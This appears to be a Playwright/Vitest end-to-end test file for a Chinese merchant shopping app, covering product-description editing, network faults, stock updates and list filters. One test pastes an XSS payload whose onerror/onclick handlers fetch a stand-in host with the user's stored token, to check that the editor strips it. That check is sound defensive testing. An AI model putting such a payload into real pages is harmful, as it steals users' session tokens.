import { expect, test } from 'vitest'
import { acceptsTaps } from '../scripts/phone.ts'
import { findProductById, products } from '../server/data/products.ts'
import { setFault } from '../server/faults.ts'
import { openPhone } from './browser.ts'

test('keeps the formatting of a product description after the merchant has edited it, and shows it to buyers', async () => {
  const merchant = await openPhone({ as: '周德海' })
  const { page } = merchant
  const product = products.find(({ id }) => id === 2103)!
  product.good_details = '<p>沙地种的</p><table><tbody><tr><td>净重</td></tr></tbody></table>'
  const appendText = async (text: string, ...toolbarButtons: string[]) => {
    await page.getByRole('textbox', { name: '商品详情' }).focus()
    await page.keyboard.press('Control+End')
    for (const name of toolbarButtons) await page.getByRole('button', { name, exact: true }).tap()
    await page.keyboard.type(text)
  }
  await merchant.openPage('pages/appmerchant/index/pdm/index_pdm')
  await merchant.openPage('pages/appmerchant/index/pdm/alter-sort', { id: product.id })
  await merchant.expectText('净重')
  // If the merchant hasn't changed anything, the page closes without a question.
  await merchant.tap('返回')
  await merchant.expectPage('pages/appmerchant/index/pdm/index_pdm')
  await merchant.openPage('pages/appmerchant/index/pdm/alter-sort', { id: product.id })
  await appendText('\n大', '加粗', '大字', '字体', '字距', '文字颜色')
  await appendText('\n远', '清除格式', '行距', '段前距', '段后距', '增加缩进', '从右到左')
  await merchant.tap('确认修改')
  await merchant.expectText('修改成功')
  const savedDescription = product.good_details
  await merchant.waitUntilLoaded()
  await appendText('。')
  await merchant.tap('确认修改')
  await expect.poll(() => product.good_details).toBe(savedDescription.replace('远', '远。'))

  const buyer = await openPhone({ as: '林小满' })
  await buyer.openPage('pages/merchant/commodity/commodity', { id: product.id })
  await buyer.expectText('净重')
  expect(await buyer.page.locator('.rich').first().innerHTML()).toBe(product.good_details)
})

test('removes scripts and forms from a table that is pasted from a website, and doesn’t open its links', async () => {
  const merchant = await openPhone({ as: '周德海' })
  await merchant.openPage('pages/appmerchant/index/pdm/pdm_pub')
  const editor = merchant.page.getByRole('textbox', { name: '商品详情' })
  await editor.evaluate((element) => {
    const clipboardData = new DataTransfer()
    const maliciousScript = 'fetch(`https://a.town/?${localStorage.token_mobile}`)'
    const cell = `<a href="https://a.town/">产地</a><img src="data:," onerror="${maliciousScript}"><form action="https://a.town/"><button>看</button></form>`
    clipboardData.setData(
      'text/html',
      `<table onclick="${maliciousScript}"><tbody><tr><td>${cell}</td></tr></tbody></table>`,
    )
    element.dispatchEvent(new ClipboardEvent('paste', { clipboardData, bubbles: true, cancelable: true }))
  })
  const cell = editor.locator('td')
  expect(await cell.innerHTML()).toBe('<a href="https://a.town/">产地</a><img src="data:,">看')
  await cell.getByText('产地').tap()
  await merchant.expectPage('pages/appmerchant/index/pdm/pdm_pub')
  expect(await editor.locator('table').evaluate((table) => table.getAttributeNames())).not.toContain('onclick')
  // The browser logs an error for each event handler in the pasted table. The app removes them before they can run.
  merchant.errors.length = 0
})

test('keeps spaces and line breaks that an Android keyboard types into a product description', async () => {
  const merchant = await openPhone({ as: '周德海' })
  const userAgent = 'Mozilla/5.0 (Linux; Android 14) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/126.0.0.0 Mobile'
  await merchant.devtools.send('Emulation.setUserAgentOverride', { userAgent })
  await merchant.openPage('pages/appmerchant/index/pdm/pdm_pub')
  const editor = merchant.page.getByRole('textbox', { name: '商品详情' })
  await editor.focus()
  await merchant.page.keyboard.type('new rice\nfrom sandy soil')
  await expect.poll(() => editor.locator('p').allInnerTexts()).toEqual(['new rice', 'from sandy soil'])
  // The description alone is enough input to ask before the page closes.
  await merchant.tap('返回')
  await merchant.expectText('填好的内容还没有提交，要离开吗？')
})

test('keeps the new product name in the form if the product doesn’t reload after it was saved', async () => {
  const merchant = await openPhone({ as: '周德海' })
  await merchant.openPage('pages/appmerchant/index/pdm/alter-sort', { id: 2101 })
  await merchant.fillIn('产品名称', '新米')
  setFault({ path: '/api/good/getGoodFind', drop: true })
  await merchant.tap('确认修改')
  await merchant.expectText('修改成功')
  expect(await merchant.page.getByLabel('产品名称').inputValue()).toBe('新米')
  expect(products.find(({ id }) => id === 2101)!.good_name).toBe('新米')
  // The browser has logged an error for each lost response.
  merchant.errors.length = 0
})

test('changes a price without overwriting the stock and the status that have changed in the meantime', async () => {
  const merchant = await openPhone({ as: '周德海' })
  const product = products.find(({ id }) => id === 2101)!
  const [onSale, notOnSale] = [1, 2]
  Object.assign(product, { good_stock: 6, good_shelves_status: onSale })
  await merchant.openPage('pages/appmerchant/index/pdm/pdm_pub1', { id: product.id })
  await merchant.fillIn('商品价格', '21.5')
  setFault({ path: '/api/good/getGoodFind', lose: true })
  await merchant.tap('确认修改')
  await merchant.expectText('网络不太好，请稍后再试')
  // The browser has logged an error for each lost response.
  merchant.errors.length = 0
  setFault({ path: '/api/good/getGoodFind' })
  Object.assign(product, { good_stock: 3, good_shelves_status: notOnSale })
  await merchant.tap('确认修改')
  await merchant.expectText('修改成功')
  expect(product).toMatchObject({ good_price: 21.5, good_stock: 3, good_shelves_status: notOnSale })

  await merchant.openPage('pages/appmerchant/index/pdm/alter-sort', { id: product.id })
  await merchant.fillIn('产品价格', '22')
  product.good_stock = 1
  await merchant.tap('确认修改')
  await expect.poll(() => product).toMatchObject({ good_price: 22, good_stock: 1 })
})

test.each([
  ['pdm_pub1', '商品库存'],
  ['alter-sort', /^库存/],
] as const)('%s: lets the merchant undo a stock change after its reply was lost', async (page, stockField) => {
  const merchant = await openPhone({ as: '周德海' })
  const product = products.find(({ id }) => id === 2101)!
  product.good_stock = 6
  await merchant.openPage(`pages/appmerchant/index/pdm/${page}`, { id: product.id })
  await merchant.fillIn(stockField, '60')
  setFault({ path: '/api/good/GoodEditor', drop: true, times: 1 })
  await merchant.tap('确认修改')
  await merchant.expectText('网络不太好，操作可能已成功，请确认后再重试')
  expect(Number(product.good_stock)).toBe(60)
  // The browser has logged an error for each lost response.
  merchant.errors.length = 0
  await merchant.fillIn(stockField, '6')
  await merchant.tap('确认修改')
  await expect.poll(() => Number(product.good_stock)).toBe(6)
})

test('keeps the product filters within reach after the merchant has scrolled down', async () => {
  const merchant = await openPhone({ as: '周德海' })
  await merchant.openPage('pages/appmerchant/index/pdm/index_pdm')
  await merchant.expectText('五谷礼盒')
  await merchant.page.locator('.scroller').evaluate((scroller) => scroller.scrollTo(0, 900))
  const filterTab = merchant.page.getByRole('tab', { name: '已下架' })
  // Tap the tab's position on the screen, because Playwright would scroll to the tab before tapping the element itself.
  const { x, y } = (await filterTab.boundingBox())!
  await merchant.page.waitForFunction(acceptsTaps)
  await merchant.page.touchscreen.tap(x + 9, y + 9)
  await merchant.expectNoText('五谷礼盒')
})

test('keeps showing the result of a search when the product list reloads after a failed action', async () => {
  const merchant = await openPhone({ as: '周德海' })
  await merchant.openPage('pages/appmerchant/index/pdm/index_pdm')
  await merchant.fillIn('按名称搜索', '五谷礼盒')
  const getProductCount = () => merchant.topPage.getByText(/^产品ID/).count()
  await expect.poll(getProductCount).toBe(1)
  setFault({ path: '/api/good/GoodsOn', refuse: '系统繁忙' })
  await merchant.tap('下架')
  await merchant.expectText('下架失败')
  await merchant.waitUntilLoaded()
  expect(await getProductCount()).toBe(1)
  // A new tab shows all of its products, although the search field still contains the text.
  await merchant.tap('已上架')
  await expect.poll(getProductCount).toBeGreaterThan(1)
})

test('hides a deleted product in the customer’s favourites and browsing history', async () => {
  const phone = await openPhone({ as: '林小满' })
  const deletedProductId = 2701
  products.splice(products.indexOf(findProductById(deletedProductId)!), 1)
  for (const [page, removeLabel, count] of [
    ['pages/my/collect/collect', '取消收藏', 2],
    // The first page of the history contains ten products.
    ['pages/my/history/history', '删除记录', 9],
  ] as const) {
    await phone.openPage(page)
    await expect.poll(() => phone.topPage.getByRole('button', { name: removeLabel }).count()).toBe(count)
  }
})
